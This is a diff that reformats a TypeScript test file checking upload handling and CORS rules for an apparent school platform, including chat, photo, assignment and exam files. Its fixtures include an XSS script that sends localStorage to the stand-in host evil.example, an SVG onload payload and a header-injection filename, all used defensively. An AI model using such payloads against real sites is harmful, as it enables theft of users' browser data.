@@ -15,9 +15,16 @@ afterAll(() => sb.stop());
 beforeEach(() => sb.reset());
 
 const main = () => `${sb.origin}${servicePrefixes().main}`;
-const student = () => sandboxUsers({ state: sb.state } as ServiceContext).users.find((u) => u.user_id === 5001)!;
-const auth = () => ({ authorization: tokensFor(student()).student, 'content-type': 'application/json' });
-const PNG = Buffer.from('iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAQAAAC1HAwCAAAAC0lEQVR42mNkYAAAAAYAAjCB0C8AAAAASUVORK5CYII=', 'base64');
+const student = () =>
+  sandboxUsers({ state: sb.state } as ServiceContext).users.find((u) => u.user_id === 5001)!;
+const auth = () => ({
+  authorization: tokensFor(student()).student,
+  'content-type': 'application/json',
+});
+const PNG = Buffer.from(
+  'iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAQAAAC1HAwCAAAAC0lEQVR42mNkYAAAAAYAAjCB0C8AAAAASUVORK5CYII=',
+  'base64',
+);
 const SVG = '<svg xmlns="http://www.w3.org/2000/svg" onload="alert(localStorage.length)"/>';
 const HTML = '<script>fetch("//evil.example/?"+JSON.stringify(localStorage))</script>';
 
@@ -52,7 +59,11 @@ describe('the rules of an uploaded object', () => {
     ['image/jpeg', 'photo.jpg', false],
     ['video/mp4', 'clip.mp4', false],
     ['audio/mpeg', 'voice.mp3', false],
-    ['application/vnd.openxmlformats-officedocument.wordprocessingml.document', 'essay.docx', false],
+    [
+      'application/vnd.openxmlformats-officedocument.wordprocessingml.document',
+      'essay.docx',
+      false,
+    ],
     ['', 'file', false],
     // The phone's pickers name a kind, not a type.
     ['image/*', 'IMG_1.jpg', false],
@@ -85,7 +96,9 @@ describe('the rules of an uploaded object', () => {
   });
 
   it('a name with quotes or line breaks cannot break out of the header', () => {
-    const header = uploadHeaders('application/pdf', 'a"\r\nSet-Cookie: x=1.pdf')['Content-Disposition'];
+    const header = uploadHeaders('application/pdf', 'a"\r\nSet-Cookie: x=1.pdf')[
+      'Content-Disposition'
+    ];
     expect(header).not.toMatch(/[\r\n]/);
     expect(header.split('"')).toHaveLength(3);
   });
@@ -93,8 +106,17 @@ describe('the rules of an uploaded object', () => {
 
 describe('chat attachments', () => {
   const form = async (name: string, contentType: string) =>
-    fetch(`${main()}/api/v1/chat/upload-form`, { method: 'POST', headers: auth(), body: JSON.stringify({ chatid: 'c-5002', name, content_type: contentType, size: 40 }) });
-  const post = (url: string, fields: Record<string, string>, bytes: string | Buffer, type: string) => {
+    fetch(`${main()}/api/v1/chat/upload-form`, {
+      method: 'POST',
+      headers: auth(),
+      body: JSON.stringify({ chatid: 'c-5002', name, content_type: contentType, size: 40 }),
+    });
+  const post = (
+    url: string,
+    fields: Record<string, string>,
+    bytes: string | Buffer,
+    type: string,
+  ) => {
     const body = new FormData();
     for (const [k, v] of Object.entries(fields)) body.append(k, v);
     body.append('file', new Blob([new Uint8Array(Buffer.from(bytes))], { type }), 'f');
@@ -111,14 +133,23 @@ describe('chat attachments', () => {
   ])('no upload form is issued for %s', async (_what, name, type) => {
     const res = await form(name, type);
     expect(res.status).toBe(400);
-    expect(((await res.json()) as { message: string }).message).toBe('This type of file cannot be uploaded');
+    expect(((await res.json()) as { message: string }).message).toBe(
+      'This type of file cannot be uploaded',
+    );
   });
 
   it('a document goes to and comes from the content origin only, as a download', async () => {
-    const answer = ((await (await form('notes.pdf', 'application/pdf')).json()) as { result: { url: string; fields: Record<string, string> } }).result;
+    const answer = (
+      (await (await form('notes.pdf', 'application/pdf')).json()) as {
+        result: { url: string; fields: Record<string, string> };
+      }
+    ).result;
     expect(new URL(answer.url).origin).toBe(sb.contentOrigin);
     // The app's origin has no object store.
-    expect((await post(`${sb.origin}/chat-objects`, answer.fields, '%PDF-1.4', 'application/pdf')).status).toBe(404);
+    expect(
+      (await post(`${sb.origin}/chat-objects`, answer.fields, '%PDF-1.4', 'application/pdf'))
+        .status,
+    ).toBe(404);
     const stored = await post(answer.url, answer.fields, '%PDF-1.4', 'application/pdf');
     expect(stored.status).toBe(201);
     const location = /<Location>([^<]+)<\/Location>/.exec(await stored.text())![1];
@@ -128,10 +159,24 @@ describe('chat attachments', () => {
   });
 
   it('a picture is drawn inline, an object stored as a page is still only bytes to download', async () => {
-    const objects = (sb.state.chat as { objects: Map<string, { key: string; contentType: string; body: Buffer }> }).objects;
-    objects.set('chat/204617/c-5002/1_pic.png', { key: 'chat/204617/c-5002/1_pic.png', contentType: 'image/png', body: PNG });
-    objects.set('chat/204617/c-5002/2_x.html', { key: 'chat/204617/c-5002/2_x.html', contentType: 'text/html', body: Buffer.from(HTML) });
-    expectSafelyServed(await fetch(`${sb.contentOrigin}/chat-objects/chat/204617/c-5002/1_pic.png`), 'inline', 'image/png');
+    const objects = (
+      sb.state.chat as { objects: Map<string, { key: string; contentType: string; body: Buffer }> }
+    ).objects;
+    objects.set('chat/204617/c-5002/1_pic.png', {
+      key: 'chat/204617/c-5002/1_pic.png',
+      contentType: 'image/png',
+      body: PNG,
+    });
+    objects.set('chat/204617/c-5002/2_x.html', {
+      key: 'chat/204617/c-5002/2_x.html',
+      contentType: 'text/html',
+      body: Buffer.from(HTML),
+    });
+    expectSafelyServed(
+      await fetch(`${sb.contentOrigin}/chat-objects/chat/204617/c-5002/1_pic.png`),
+      'inline',
+      'image/png',
+    );
     const page = await fetch(`${sb.contentOrigin}/chat-objects/chat/204617/c-5002/2_x.html`);
     expectSafelyServed(page, 'attachment', 'application/octet-stream');
     expect(page.headers.get('content-disposition')).toMatch(/filename="x.html"/);
@@ -140,7 +185,11 @@ describe('chat attachments', () => {
 
 describe('profile photos', () => {
   const put = (photo: Buffer) =>
-    fetch(`${main()}/api/v1/profiles/update/204617/5001`, { method: 'PUT', headers: auth(), body: JSON.stringify({ photo: photo.toString('base64') }) });
+    fetch(`${main()}/api/v1/profiles/update/204617/5001`, {
+      method: 'PUT',
+      headers: auth(),
+      body: JSON.stringify({ photo: photo.toString('base64') }),
+    });
 
   it.each([
     ['an SVG', Buffer.from(SVG)],
@@ -152,7 +201,9 @@ describe('profile photos', () => {
 
   it('a picture is kept and served from the content origin with the safe headers', async () => {
     expect((await put(PNG)).status).toBe(200);
-    const record = (await (await fetch(`${main()}/api/v1/students/get-student-detail/204617/3101`, { headers: auth() })).json()) as { result: { student_photo: string } };
+    const record = (await (
+      await fetch(`${main()}/api/v1/students/get-student-detail/204617/3101`, { headers: auth() })
+    ).json()) as { result: { student_photo: string } };
     const address = record.result.student_photo;
     expect(new URL(address).origin).toBe(sb.contentOrigin);
     expectSafelyServed(await fetch(address), 'inline', 'image/png');
@@ -163,9 +214,23 @@ describe('profile photos', () => {
 describe('assignment files', () => {
   const save = (file: { name: string; type: string; body: string }) => {
     const body = new FormData();
-    body.append('fileJson', JSON.stringify({ institute_id: 204617, studentId_array: [3101], file_id: 1, student_status: 'Draft', student_comment: '', url_lists: [] }));
+    body.append(
+      'fileJson',
+      JSON.stringify({
+        institute_id: 204617,
+        studentId_array: [3101],
+        file_id: 1,
+        student_status: 'Draft',
+        student_comment: '',
+        url_lists: [],
+      }),
+    );
     body.append('files', new Blob([file.body], { type: file.type }), file.name);
-    return fetch(`${main()}/api/v2/onlineAssignment/student/updateAssignment`, { method: 'POST', headers: { authorization: auth().authorization }, body });
+    return fetch(`${main()}/api/v2/onlineAssignment/student/updateAssignment`, {
+      method: 'POST',
+      headers: { authorization: auth().authorization },
+      body,
+    });
   };
 
   it.each([
@@ -173,15 +238,29 @@ describe('assignment files', () => {
     ['an SVG', { name: 'answer.svg', type: 'image/svg+xml', body: SVG }],
     ['a page named as a PDF', { name: 'answer.pdf', type: 'text/html', body: HTML }],
   ])('%s is not accepted as an answer', async (_what, file) => {
-    const answer = (await (await save(file)).json()) as { statusCode?: number; status?: number; message: string };
+    const answer = (await (await save(file)).json()) as {
+      statusCode?: number;
+      status?: number;
+      message: string;
+    };
     expect(answer.message).toBe('This type of file cannot be uploaded');
     expect((sb.state.assignments as { saves: unknown[] }).saves).toEqual([]);
   });
 
   it('a PDF answer is saved; a file handed out comes from the content origin as a download', async () => {
-    expect(((await (await save({ name: 'answer.pdf', type: 'application/pdf', body: '%PDF-1.4' })).json()) as { message: string }).message).toBe('Assignment updated');
+    expect(
+      (
+        (await (
+          await save({ name: 'answer.pdf', type: 'application/pdf', body: '%PDF-1.4' })
+        ).json()) as { message: string }
+      ).message,
+    ).toBe('Assignment updated');
     const link = (await (
-      await fetch(`${main()}/api/v2/onlineAssignment/downloadFile`, { method: 'POST', headers: auth(), body: JSON.stringify({ attachmentId_array: [7] }) })
+      await fetch(`${main()}/api/v2/onlineAssignment/downloadFile`, {
+        method: 'POST',
+        headers: auth(),
+        body: JSON.stringify({ attachmentId_array: [7] }),
+      })
     ).json()) as { result: { body: string } };
     expect(new URL(link.result.body).origin).toBe(sb.contentOrigin);
     expectSafelyServed(await fetch(link.result.body), 'attachment', 'application/pdf');
@@ -194,9 +273,20 @@ describe('exam answer files', () => {
   const session = () => {
     examPanelState(sb.state).sessions.set('5001', { session: 's1', deviceKey: 'dev1' });
     const u = student();
-    return { 'X-Device-Key': 'dev1', 'X-Session-Key': Buffer.from(`5001:${EXAM_TESTS[0].test_id}:${u.account_id}:s1`).toString('base64'), 'content-type': 'application/json' };
+    return {
+      'X-Device-Key': 'dev1',
+      'X-Session-Key': Buffer.from(`5001:${EXAM_TESTS[0].test_id}:${u.account_id}:s1`).toString(
+        'base64',
+      ),
+      'content-type': 'application/json',
+    };
   };
-  const permission = (name: string, type: string) => fetch(`${base()}/getImageUploadUrl`, { method: 'POST', headers: session(), body: JSON.stringify({ name, type, size: 10 }) });
+  const permission = (name: string, type: string) =>
+    fetch(`${base()}/getImageUploadUrl`, {
+      method: 'POST',
+      headers: session(),
+      body: JSON.stringify({ name, type, size: 10 }),
+    });
 
   it.each([
     ['answer.html', 'text/html'],
@@ -205,16 +295,37 @@ describe('exam answer files', () => {
     ['answer.svg', 'image/png'],
   ])('no upload address is issued for %s sent as %s', async (name, type) => {
     const res = await permission(name, type);
-    expect(((await res.json()) as { message: string }).message).toBe('This type of file cannot be uploaded');
+    expect(((await res.json()) as { message: string }).message).toBe(
+      'This type of file cannot be uploaded',
+    );
     expect(examPanelState(sb.state).uploads.size).toBe(0);
   });
 
   it('an address issued for a picture takes no page; the picture is served inline from the content origin', async () => {
-    const given = (await (await permission('answer.png', 'image/png')).json()) as { source_url: string; s3_url: string };
+    const given = (await (await permission('answer.png', 'image/png')).json()) as {
+      source_url: string;
+      s3_url: string;
+    };
     expect(new URL(given.s3_url).origin).toBe(sb.contentOrigin);
-    expect((await fetch(given.s3_url, { method: 'PUT', headers: { 'Content-Type': 'text/html' }, body: HTML })).status).toBe(403);
+    expect(
+      (
+        await fetch(given.s3_url, {
+          method: 'PUT',
+          headers: { 'Content-Type': 'text/html' },
+          body: HTML,
+        })
+      ).status,
+    ).toBe(403);
     expect((await fetch(given.source_url)).status).toBe(404);
-    expect((await fetch(given.s3_url, { method: 'PUT', headers: { 'Content-Type': 'image/png' }, body: new Uint8Array(PNG) })).status).toBe(200);
+    expect(
+      (
+        await fetch(given.s3_url, {
+          method: 'PUT',
+          headers: { 'Content-Type': 'image/png' },
+          body: new Uint8Array(PNG),
+        })
+      ).status,
+    ).toBe(200);
     expectSafelyServed(await fetch(given.source_url), 'inline', 'image/png');
     expect((await fetch(given.source_url.replace(sb.contentOrigin, sb.origin))).status).toBe(404);
   });
@@ -240,23 +351,34 @@ describe('who may read the answers (CORS)', () => {
       'the content origin': sb.contentOrigin,
       'the app host on another port': `http://127.0.0.1:${sb.port === 1 ? 2 : sb.port - 1}`,
     }[who]!;
-    const url = where === 'services' ? `${main()}/api/v1/chat/upload-form` : `${sb.contentOrigin}/assignment-files/7/file.pdf`;
+    const url =
+      where === 'services'
+        ? `${main()}/api/v1/chat/upload-form`
+        : `${sb.contentOrigin}/assignment-files/7/file.pdf`;
     for (const method of ['OPTIONS', where === 'services' ? 'POST' : 'GET']) {
-      const res = await fetch(url, { method, headers: { Origin: from, ...(method === 'POST' ? auth() : {}) }, body: method === 'POST' ? '{}' : undefined });
+      const res = await fetch(url, {
+        method,
+        headers: { Origin: from, ...(method === 'POST' ? auth() : {}) },
+        body: method === 'POST' ? '{}' : undefined,
+      });
       expect(res.headers.get('access-control-allow-origin')).toBe(allowed ? from : null);
       expect(res.headers.get('vary')).toMatch(/Origin/);
     }
   });
 
-  it('the maths page\'s shared fonts and scripts, which its opaque-origin frames load, may be read by any page', async () => {
-    const res = await fetch(`${sb.contentOrigin}/mathjax-assets/katex.min.css`, { headers: { Origin: 'null' } });
+  it("the maths page's shared fonts and scripts, which its opaque-origin frames load, may be read by any page", async () => {
+    const res = await fetch(`${sb.contentOrigin}/mathjax-assets/katex.min.css`, {
+      headers: { Origin: 'null' },
+    });
     expect(res.status).toBe(200);
     expect(res.headers.get('access-control-allow-origin')).toBe('*');
   });
 
   it('otherwise never answers "*", and names only the origins given', () => {
     expect(corsAllowed('http://127.0.0.1:4010', 'http://127.0.0.1:4010')).toBe(true);
-    expect(corsAllowed('http://localhost:3000', 'http://127.0.0.1:4010', ['http://localhost:3000'])).toBe(true);
+    expect(
+      corsAllowed('http://localhost:3000', 'http://127.0.0.1:4010', ['http://localhost:3000']),
+    ).toBe(true);
     expect(corsAllowed('https://127.0.0.1:4010', 'http://127.0.0.1:4010')).toBe(false);
     expect(corsAllowed(undefined, 'http://127.0.0.1:4010')).toBe(false);
     expect(corsAllowed('http://127.0.0.1.evil.example:4010', 'http://127.0.0.1:4010')).toBe(false);
